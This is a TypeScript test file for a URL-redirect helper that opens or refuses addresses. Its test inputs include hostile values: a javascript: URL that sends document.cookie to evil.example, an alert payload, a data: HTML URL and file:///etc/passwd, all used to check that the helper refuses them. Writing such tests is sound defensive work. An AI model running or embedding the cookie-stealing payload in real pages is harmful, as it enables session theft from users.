import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { installPlatform, resetPlatform } from "../../platform/platform.ts";
import { AppConfig, ConfigDomain } from "../config/app_config.ts";
import { createFakeUrlLauncher, type LaunchCall } from "../../platform/url_launcher.ts";
import { AppLogger } from "./app_logger.ts";
import { UrlRedirect } from "./url_redirect.ts";

let lines: string[];
let removeSink: () => void;

/** A signed action of the service's API, on the main server of the settings. */
const API_ACTION = "https://main.example/api/poicenter/PoiConsignee/Addone?Name=a&__md5=0";

beforeEach(() => {
  AppConfig.setNewConfig(new Map([["mainDomain", "main.example"]]));
  lines = [];
  removeSink = AppLogger.logger.addSink((record) => lines.push(record.message));
});
afterEach(() => {
  ConfigDomain.reset();
  removeSink();
  resetPlatform();
});

describe("UrlRedirect", () => {
  interface Row {
    name: string;
    open: (address: string) => Promise<void>;
    address: string;
    launched: LaunchCall[];
  }
  const browser = UrlRedirect.launchInBrowser;
  const webView = UrlRedirect.launchInWebViewOrVC;
  const rows: Row[] = [
    {
      name: "the browser opens an https page",
      open: browser,
      address: "https://shop.example/p/1?x=2",
      launched: [{ url: "https://shop.example/p/1?x=2", mode: "externalApplication" }],
    },
    {
      name: "the browser hands mail addresses on",
      open: browser,
      address: "mailto:help@example.com",
      launched: [{ url: "mailto:help@example.com", mode: "externalApplication" }],
    },
    {
      name: "the browser hands phone numbers on",
      open: browser,
      address: "tel:+861012345678",
      launched: [{ url: "tel:+861012345678", mode: "externalApplication" }],
    },
    {
      name: "the web view opens an http page",
      open: webView,
      address: "http://news.example/a",
      launched: [{ url: "http://news.example/a", mode: "inAppWebView" }],
    },
    // Refused: script and data addresses from content, and what the web view cannot show.
    {
      name: "the browser refuses a script address",
      open: browser,
      address: "javascript:alert(1)",
      launched: [],
    },
    {
      name: "the browser refuses a data address",
      open: browser,
      address: "data:text/html,<b>x</b>",
      launched: [],
    },
    {
      name: "the browser refuses a bare host",
      open: browser,
      address: "www.example.com",
      launched: [],
    },
    {
      name: "the web view refuses a mail address",
      open: webView,
      address: "mailto:a@example.com",
      launched: [],
    },
    {
      name: "the web view refuses a file address",
      open: webView,
      address: "file:///etc/passwd",
      launched: [],
    },
    // An address of the service's API is an action: opening it would act in the member's name.
    {
      name: "the browser refuses an API address",
      open: browser,
      address: API_ACTION,
      launched: [],
    },
    {
      name: "the web view refuses an API address",
      open: webView,
      address: API_ACTION,
      launched: [],
    },
    {
      name: "the browser refuses an escaped API address",
      open: browser,
      address: "https://MAIN.example/%41pi/x",
      launched: [],
    },
  ];
  it.each(rows)("$name", async ({ open, address, launched }) => {
    const launcher = createFakeUrlLauncher();
    installPlatform({ urlLauncher: launcher });
    await open(address);
    expect(launcher.launches).toEqual(launched);
    if (launched.length === 0) {
      expect(lines).toHaveLength(1);
      expect(lines[0]).toContain("refused");
    }
  });

  it("logs the scheme of a refused address, never the address", async () => {
    await UrlRedirect.launchInBrowser("javascript:fetch('//evil.example?c='+document.cookie)");
    await UrlRedirect.launchInBrowser(API_ACTION);
    expect(lines).toHaveLength(2);
    expect(lines.join("\n")).not.toMatch(/evil\.example|main\.example|Addone/);
  });

  it("completes without waiting for the platform, and reports nothing when it fails", async () => {
    installPlatform({
      urlLauncher: createFakeUrlLauncher({
        launch: () => new Promise<boolean>(() => undefined),
      }),
    });
    await expect(UrlRedirect.launchInBrowser("https://example.com/")).resolves.toBeUndefined();
    installPlatform({
      urlLauncher: createFakeUrlLauncher({ launch: () => Promise.reject(new Error("no app")) }),
    });
    await expect(UrlRedirect.launchInWebViewOrVC("https://example.com/")).resolves.toBeUndefined();
  });
});
